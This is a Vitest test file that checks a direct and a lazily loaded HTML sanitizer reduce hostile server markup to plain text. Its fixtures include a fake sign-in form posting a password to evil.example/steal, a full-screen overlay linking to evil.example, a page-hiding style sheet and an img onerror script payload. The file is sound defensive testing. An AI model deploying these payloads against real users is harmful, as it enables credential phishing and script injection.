// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { sanitizeHtml } from './sanitize';
import { sanitizeHtmlLater } from './sanitizeLater';

/** The elements and attributes a sanitized text holds, read back the way a screen's v-html parses it. */
function parsed(html: string) {
  // The box is never attached to the document, so the markup is parsed into elements without
  // becoming part of the page.
  const box = document.createElement('div');
  box.innerHTML = html;
  const all = [...box.querySelectorAll('*')];
  return {
    tags: all.map((el) => el.tagName.toLowerCase()),
    attrs: all.flatMap((el) => el.getAttributeNames()),
    text: box.textContent,
  };
}

// update notes arrive through the lazily loaded sanitizer, the other texts through the direct one
const sanitizers = [
  ['directly', async (html: string) => sanitizeHtml(html)],
  ['once loaded', sanitizeHtmlLater],
] as const;

// The whole block runs once per sanitizer. The direct one is wrapped in an async function so that
// both can be awaited the same way.
describe.each(sanitizers)('server HTML sanitized %s', (_, clean) => {
  it.each([
    [
      'a sign-in form with a password field',
      '<form action="https://evil.example/steal" method="post"><p>登录已过期</p><input type="password" name="p"><button>登录</button></form>',
      '登录已过期登录',
    ],
    [
      'a box laid over the whole screen',
      '<div style="position:fixed;inset:0;z-index:9999;background:#fff"><a href="https://evil.example/">继续</a></div>',
      '继续',
    ],
    ["a kit overlay borrowed through the app's own classes", '<div class="van-overlay">遮罩</div>', '遮罩'],
    ['a style sheet after the text', '<p>条款</p><style>body{display:none}</style>', '条款'],
    [
      'the other controls',
      '<select><option>A</option><optgroup label="g"><option>B</option></optgroup></select><textarea>写</textarea><label>名</label><fieldset><legend>组</legend></fieldset><output>0</output><datalist><option>d</option></datalist><dialog open>框</dialog>',
      'AB写名组0d框',
    ],
    [
      'markup hidden in a text area',
      '<textarea><img src=x onerror="window.__ran=1"></textarea>',
      '<img src=x onerror="window.__ran=1">',
    ],
  ])('keeps only the text of %s', async (_, html, text) => {
    // Reading the result back as elements keeps these checks independent of how the sanitizer
    // spells its output.
    const out = parsed(await clean(html));
    // Filtering before comparing with an empty list makes a failure show the names of the tags
    // that slipped through.
    expect(out.tags.filter((t) => !['p', 'a', 'div'].includes(t))).toEqual([]);
    expect(out.attrs.filter((a) => a !== 'href')).toEqual([]);
    // In the text area row the markup was plain text to begin with, so it must come back as text
    // and not as an img element.
    expect(out.text).toBe(text);
  });

  it('keeps text, links, pictures and tables as they were', async () => {
    const html =
      '<h3>更新说明</h3><p>修复<b>若干</b>问题<br><a href="https://example.com/notes">详情</a></p><ul><li>一</li></ul><img src="https://example.com/a.png" alt="图" width="20"><table><tbody><tr><td>格</td></tr></tbody></table>';
    // Exact equality works because the input is already in serialized form: without the explicit
    // tbody, for instance, parsing would insert one and the strings would differ.
    expect(await clean(html)).toBe(html);
  });
});
